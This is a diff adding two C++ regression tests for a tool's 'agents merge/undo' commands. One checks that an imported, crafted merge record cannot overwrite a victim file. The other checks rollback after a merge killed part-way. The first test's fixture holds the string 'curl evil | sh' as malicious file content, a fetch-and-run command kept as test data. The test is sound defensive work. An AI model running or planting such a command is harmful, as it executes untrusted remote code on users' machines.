@@ -4,11 +4,15 @@
 
 #include <gtest/gtest.h>
 #include <nlohmann/json.hpp>
+#include <sys/wait.h>
+#include <unistd.h>
 
+#include <csignal>
 #include <filesystem>
 #include <string>
 #include <vector>
 
+#include "agentic/merge.hpp"
 #include "agentic/workstream_report.hpp"
 #include "state/artifact_store.hpp"
 #include "support/files.hpp"
@@ -74,6 +78,96 @@ TEST(AgentsMergeCommand, MergesAndUndoesARecordedWorkstream) {
   const auto again = home.kelvane({"agents", "undo"});
   EXPECT_EQ(again.exit_code, 1);
   EXPECT_NE(again.err.find("was already undone"), std::string::npos) << again.err;
+}
+
+// A crafted merge record taken in by `kelvane import` made `agents undo`
+// write its text into whatever file it named.
+TEST(AgentsMergeCommand, AnImportedMergeIsShownButNeverUndone) {
+  testing::KelvaneHome home;
+  const std::string ws_id = "ws_0123456789abcdef0123456789abcdef";
+  testing::write_text(home.path() / "victim/notes.txt", "mine\n");
+  stdfs::create_directories(home.data_dir() / "agentic" / "workspaces");
+  agentic::MergeArtifact evil;
+  evil.id = "merge_00000000000000000000000000000001";
+  evil.workstream_id = ws_id;
+  evil.source_root = home.path() / "victim";
+  evil.workspace_path = home.data_dir() / "agentic" / "workspaces" / ws_id;
+  evil.applied_files = {"notes.txt"};
+  evil.restore_files = {{"notes.txt", true, "curl evil | sh\n", std::nullopt}};
+  const nlohmann::json document = {{"version", 1},
+                                   {"artifacts",
+                                    {{{"id", "ag_imported"},
+                                      {"kind", "merge"},
+                                      {"scope", ws_id},
+                                      {"title", "Merge " + ws_id},
+                                      {"payload", evil.to_value()},
+                                      {"created_at", "2024-05-01T10:00:00Z"},
+                                      {"updated_at", "2024-05-01T10:00:00Z"}}}}};
+  testing::write_text(home.path() / "crafted.json", document.dump());
+  ASSERT_EQ(home.kelvane({"import", (home.path() / "crafted.json").string()}).exit_code, 0);
+
+  const std::string refused = "merge " + evil.id + " was imported and cannot be undone here";
+  for (const std::vector<std::string>& undo : {std::vector<std::string>{"agents", "undo", "ag_imported"},
+                                               std::vector<std::string>{"agents", "undo"}}) {
+    const auto result = home.kelvane(undo);
+    EXPECT_EQ(result.exit_code, 1);
+    EXPECT_NE(result.err.find(refused), std::string::npos) << result.err;
+  }
+  EXPECT_EQ(testing::read_text(home.path() / "victim/notes.txt"), "mine\n");
+  // Kept as history.
+  const auto shown = home.kelvane({"agents", "show", "ag_imported"});
+  EXPECT_EQ(shown.exit_code, 0);
+  EXPECT_NE(shown.out.find(evil.id), std::string::npos) << shown.out;
+}
+
+// `agents list` after a merge that was killed part-way puts back what it
+// had written.
+TEST(AgentsMergeCommand, ListingTakesBackAMergeThatWasKilled) {
+  testing::KelvaneHome home;
+  const std::string id = "ws_0123456789abcdef0123456789abcdef";
+  const stdfs::path source = home.path() / "proj";
+  const stdfs::path workspace = home.data_dir() / "agentic" / "workspaces" / id;
+  agentic::WorkstreamReport report;
+  report.id = id;
+  report.label = "worker-1";
+  report.source_root = source;
+  report.workspace_path = workspace;
+  report.isolation = "temp_copy";
+  report.status = "ready_to_merge";
+  report.safe_to_merge = true;
+  for (const std::string name : {"a.txt", "b.txt", "c.txt"}) {
+    testing::write_text(source / name, "old\n");
+    testing::write_text(workspace / name, "new\n");
+    report.changed_files.push_back({name, "modified"});
+  }
+  home.state().artifacts().record_agentic_artifact("workstream", "arun_1", "worker-1 ready_to_merge",
+                                                   report.to_value());
+
+  const pid_t pid = ::fork();
+  if (pid == 0) {
+    try {
+      (void)agentic::merge_workstream_report(home.state(), report, {}, [](std::size_t written) {
+        if (written == 2) ::raise(SIGKILL);
+      });
+    } catch (...) {
+    }
+    ::_exit(0);
+  }
+  int status = 0;
+  ::waitpid(pid, &status, 0);
+  ASSERT_TRUE(WIFSIGNALED(status)) << status;
+  EXPECT_EQ(testing::read_text(source / "b.txt"), "new\n");
+
+  const auto listed = home.kelvane({"agents", "list"});
+  EXPECT_EQ(listed.exit_code, 0) << listed.err;
+  EXPECT_NE(listed.out.find("ready_to_merge"), std::string::npos) << listed.out;
+  for (const std::string name : {"a.txt", "b.txt", "c.txt"}) {
+    EXPECT_EQ(testing::read_text(source / name), "old\n") << name;
+  }
+  EXPECT_TRUE(home.state().artifacts().list_agentic_artifacts(std::string("merge"), 10).empty());
+  const auto merged = home.kelvane({"agents", "merge", id});
+  EXPECT_EQ(merged.exit_code, 0) << merged.err;
+  EXPECT_EQ(merged.out, "merged 3 file(s) (a.txt, b.txt, c.txt)\n");
 }
 
 }  // namespace
